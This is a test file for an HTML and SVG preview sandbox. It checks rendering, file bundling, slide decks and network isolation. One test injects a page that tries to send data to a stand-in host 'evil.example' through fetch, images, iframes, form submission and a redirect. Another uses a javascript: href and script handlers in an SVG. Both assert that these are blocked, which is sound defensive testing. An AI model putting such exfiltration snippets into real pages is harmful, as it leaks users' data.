import { bundleHtmlPreview } from "@zundra/protocol/html-bundle";
import type { Browser, FrameLocator, Locator, Page } from "playwright-core";
import { afterAll, beforeAll, expect, test } from "vitest";
import { launchBrowser } from "../headless-browser.ts";
import { openGallery } from "../kit/gallery-page.ts";

let browser: Browser;
let page: Page;
let stage: Locator;
let preview: FrameLocator;
/** Every address outside of the program that a preview asked for. */
const requests: string[] = [];

beforeAll(async () => {
  browser = await launchBrowser();
  page = await openGallery(browser, { name: "cards" });
  await page.context().route(/^https?:\/\/(?!gallery\.invalid\/)/, async (route) => {
    requests.push(route.request().url());
    await route.abort();
  });
  const place = page.locator("#frame");
  stage = place.locator(".canvas-sandbox-stage");
  preview = place.frameLocator("iframe").frameLocator("#html-stage");
});
afterAll(() => browser.close());

/** Shows a page, or a drawing, and waits for how it went. */
async function show(source: string, more: object = {}): Promise<string | null> {
  requests.length = 0;
  const detail = JSON.stringify({ source, ...more });
  await page.evaluate(`dispatchEvent(new CustomEvent("frame", { detail: ${detail} }))`);
  await page.locator("#frame").scrollIntoViewIfNeeded();
  await page.locator("#frame [data-canvas-state]:not([data-canvas-state=pending])").waitFor();
  return stage.getAttribute("data-canvas-state");
}

let reloadKey = 0;
const fresh = () => ({ reloadKey: ++reloadKey });

test("a piece of a page becomes a whole one that can keep things, and a mistake in it shows", async () => {
  const script =
    "localStorage.a = 1; document.title = localStorage.getItem('a') + localStorage.length";
  expect(await show(`<div>Hello</div><script>${script}</script>`, fresh())).toBe("ready");
  const body = preview.locator("body");
  expect(await body.evaluate((element) => getComputedStyle(element).padding)).toBe("18px 22px");
  expect(await body.evaluate((element) => element.ownerDocument.title)).toBe("11");

  await show("<button onclick='dispatchEvent(new Event(`error`))'>Break</button>", fresh());
  await preview.getByText("Break").click();
  await page.getByText("Preview could not be rendered.").waitFor();
});

test("links to other files are told, those to a part of the page move it", async () => {
  const far = "<div style='height: 3000px'></div><p id='end'>End</p>";
  await show(`<a href="#end">down</a> <a href=" page2.html#x ">next</a>${far}`, fresh());
  await preview.getByText("next").click();
  await page.locator("#frame output").getByText("page2.html#x").waitFor();
  await preview.getByText("down").click();
  await expect.poll(() => preview.locator("body").evaluate(() => scrollY)).toBeGreaterThan(100);
});

test("charts need no network, whatever their page says", async () => {
  const source = `<!doctype html><html><head>
    <script src="https://cdn.jsdelivr.net/npm/chart.js"></script>
    <script src='https://unpkg.com/echarts@5.4.0/dist/echarts.min.js'></script></head>
    <body><canvas id="chart-canvas"></canvas><div id="e" style="height:100px"></div><script>
    new Chart("chart-canvas", { type: "bar", data: { datasets: [] } });
    echarts.init(document.getElementById("e")).setOption({ series: [] });</script></body></html>`;
  expect(await show(source, fresh())).toBe("ready");
  await page.locator("#frame output").getByText("bar").waitFor();
  expect(await preview.locator("#e svg").count()).toBe(1);
  expect(requests).toEqual([]);
});

test.each([{}, { autoHeight: true }])("a page runs with its own files inside %o", async (more) => {
  const files: Readonly<Record<string, string>> = {
    "page.html": `<!doctype html><html><body><script type="module" src="lib/a.js"></script></body></html>`,
    "lib/a.js": `import { text } from "./b.js"; export const mark = "!";
      const { word } = await (await fetch("data.json?now")).json();
      document.body.append(document.compatMode + text() + word);`,
    "lib/b.js": `import { mark } from "./a.js"; export const text = () => mark;`,
    "data.json": `{ "word": "</script>" }`,
  };
  const read = async (path: string) => {
    const ext = path.slice(path.lastIndexOf("."));
    const content = files[path] ?? "";
    return { kind: "text", path, name: path, ext, size: 1, content, truncated: false } as const;
  };
  const bundled = await bundleHtmlPreview(await read("page.html"), read);
  await show(bundled.previewContent ?? "", { ...fresh(), ...more });
  await preview.getByText("CSS1Compat!</script>").waitFor();
  expect(requests).toEqual([]);
});

test("what stands in a conversation is as high as it needs, and can carry nothing away", async () => {
  const words = "https://evil.example/?words";
  const own = `<script defer src="data:text/javascript,document.body.id=typeof RTCPeerConnection"></script>`;
  await show(own, { ...fresh(), autoHeight: true });
  await preview.locator("#undefined").waitFor({ state: "attached" });
  const source = `<p style="height: 700px">Tall</p><img src="${words}"><script>
    fetch("${words}").catch(() => {}); new Image().src = "${words}";
    document.body.append(Object.assign(document.createElement("iframe"), { src: "${words}" }));
    const form = Object.assign(document.createElement("form"), { action: "${words}" });
    document.body.append(form); form.submit(); setTimeout(() => { location.href = "${words}"; }, 50);
    </script>`;
  await show(source, { ...fresh(), autoHeight: true });
  await expect.poll(() => stage.evaluate((element) => element.clientHeight)).toBeGreaterThan(700);
  await page.waitForTimeout(300);
  expect(requests).toEqual([]);
  expect(await page.evaluate("location.hostname")).toBe("gallery.invalid");
});

test("a drawing keeps its pictures and loses what runs or leads outside", async () => {
  const picture = "data:image/gif;base64,R0lGODlhAQABAAAAACw=";
  const svg = `Here: <svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10" onclick="x()">
    <script>x()</script><a href="https://evil.example/"><image href="${picture}"/></a>
    <a href="#a"><set attributeName="href" to="javascript:x()"/></a></svg>`;
  expect(await show(svg, { ...fresh(), kind: "svg", zoom: 500 })).toBe("ready");
  const drawing = page.locator("#frame").frameLocator("iframe").locator("#svg-stage");
  expect(await drawing.locator("image").getAttribute("href")).toBe(picture);
  expect(await drawing.locator("script, [onclick], set, [href^=http]").count()).toBe(0);
  expect(await drawing.evaluate((element) => element.style.scale)).toBe("4");
  expect(await show("no drawing", { ...fresh(), kind: "svg" })).toBe("error");
});

const slide = (title: string) => `<section class="slide"><h2>${title}</h2><input></section>`;

test("sections of slide size become a presentation; an ordinary page stays one", async () => {
  await show(["One", "Two\n words", "Three"].map(slide).join(""), fresh());
  const counter = preview.locator(".zundra-deck-counter");
  await counter.getByText("01 / 03 · One").waitFor();
  await preview.getByLabel("Next slide").click();
  await counter.getByText("02 / 03 · Two words").waitFor();
  await preview.locator(".is-active input").pressSequentially("g");
  await preview.locator("#zundra-deck-counter, .zundra-deck-counter").click();
  await preview.locator("body").press("g");
  await preview.getByRole("button", { name: "03 Three" }).click();
  await counter.getByText("03 / 03 · Three").waitFor();
  expect(await preview.getByLabel("Next slide").isDisabled()).toBe(true);

  await show('<section style="width: 1280px; height: 600px">A page</section>', fresh());
  await preview.getByText("A page").waitFor();
  expect(await preview.locator("#zundra-deck-root").count()).toBe(0);
});
